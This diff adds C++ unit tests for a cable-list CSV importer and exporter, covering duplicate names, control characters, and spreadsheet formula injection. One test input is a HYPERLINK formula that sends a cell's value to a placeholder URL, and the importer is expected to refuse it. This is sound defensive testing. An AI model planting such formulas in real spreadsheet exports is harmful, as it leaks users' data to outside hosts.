@@ -70,6 +70,19 @@ TEST(CableListFile, IsRefusedWholeWithTheLineAndTheReason) {
        "name,diameter,note,price."},
       {header + "A,10\nB,11\nA,12\n",
        "The cable list cannot be used, line 4: the name 'A' is listed twice, first on line 2."},
+      {header + "SWA,10\nB,11\nswa,12\n",
+       "The cable list cannot be used, line 4: the name 'swa' is listed twice, first on line 2 "
+       "as 'SWA'; letter case and blanks at either end do not tell names apart."},
+      {header + "SWA,10\n\n\"SWA \",12\n",
+       "The cable list cannot be used, line 4: the name 'SWA ' is listed twice, first on line 2 "
+       "as 'SWA'; letter case and blanks at either end do not tell names apart."},
+      {header + "A,10\nB\xC2\x85,11\n",
+       "The cable list cannot be used, line 3: the name holds a control character such as a "
+       "line break; a name is one line of text."},
+      {header + "\"=HYPERLINK(\"\"http://x\"\"&A1,\"\"click\"\")\",10\n",
+       "The cable list cannot be used, line 2: the name '=HYPERLINK(\"http://x\"&A1,\"click\")' "
+       "starts with '=': a name may not start with = + - or @, which spreadsheets take for a "
+       "formula."},
       {header + "A,0\n",
        "The cable list cannot be used, line 2: the diameter '0' of 'A' is not a number of mm "
        "above 0."},
@@ -139,6 +152,8 @@ TEST(CableListFile, TakesAHundredThousandEntries) {
   ASSERT_EQ(reading.problem, "");
   ASSERT_EQ(reading.list.Entries().size(), 100000U);
   EXPECT_EQ(sizing::RealToText(reading.list.Find("cable 99999")->diameter), "19.5");
+  EXPECT_EQ(reading.list.Find(" CABLE 12345"), reading.list.Find("cable 12345"));
+  EXPECT_NE(reading.list.Find("cable 12345"), nullptr);
   // One duplicate at the very end still refuses all of it.
   const CableListReading refused = Read(text + "cable 0,3\n");
   EXPECT_EQ(refused.problem,
@@ -155,6 +170,57 @@ TEST(CableListFile, WhatIsWrittenReadsBack) {
   calc::AppendCableListCsv(written, reading.list);
   EXPECT_EQ(written, "name,diameter,note\n\"a, \"\"b\"\"\",1.5,\"x\ny\"\nc,2,\n");
   EXPECT_EQ(Read(written).list.Entries().size(), 2U);
+}
+
+// Exported notes are opened by spreadsheets: one that would start a formula gets an
+// apostrophe, which a spreadsheet shows as the mark of a text, and reading drops it
+// again, so that export and import repeated give the notes as they were.
+TEST(CableListFile, NotesCannotStartAFormulaAndComeBackAsTheyWere) {
+  WithSeparator point('.');
+  const struct {
+    std::string note;
+    std::string written;  // the note's field as the file holds it
+  } notes[] = {
+      {"=1+2", "'=1+2"},
+      {"+27 11 555 0100", "'+27 11 555 0100"},
+      {"-5 to 70 degrees", "'-5 to 70 degrees"},
+      {"@maker", "'@maker"},
+      {"\tindented", "'\tindented"},
+      {"\rx", "\"'\rx\""},
+      {"  =SUM(A1)", "'  =SUM(A1)"},
+      {"'=1+2", "''=1+2"},
+      {"' =1", "'' =1"},
+      {"'quoted'", "'quoted'"},
+      {"maker A = datasheet", "maker A = datasheet"},
+      {"", ""},
+  };
+  sizing::CableList list;
+  for (std::size_t i = 0; i < std::size(notes); ++i) {
+    ASSERT_EQ(list.Add("cable " + std::to_string(i), "10", notes[i].note), "");
+  }
+  std::string written;
+  calc::AppendCableListCsv(written, list);
+  std::string expected = "name,diameter,note\n";
+  for (std::size_t i = 0; i < std::size(notes); ++i) {
+    expected += "cable " + std::to_string(i) + ",10," + notes[i].written + "\n";
+  }
+  EXPECT_EQ(written, expected);
+
+  std::string again = written;
+  for (int round = 0; round < 3; ++round) {
+    const CableListReading reading = Read(again);
+    ASSERT_EQ(reading.problem, "");
+    ASSERT_EQ(reading.list.Entries().size(), std::size(notes));
+    for (std::size_t i = 0; i < std::size(notes); ++i) {
+      EXPECT_EQ(reading.list.Entries()[i].note, notes[i].note) << round << ": " << i;
+    }
+    again.clear();
+    calc::AppendCableListCsv(again, reading.list);
+    EXPECT_EQ(again, written) << round;
+  }
+  // A note that a spreadsheet saved with its apostrophe reads as the spreadsheet shows it.
+  EXPECT_EQ(Read("name,diameter,note\nA,10,'=1+2\nB,11,=3\n").list.Find("A")->note, "=1+2");
+  EXPECT_EQ(Read("name,diameter,note\nA,10,'=1+2\nB,11,=3\n").list.Find("B")->note, "=3");
 }
 
 }  // namespace
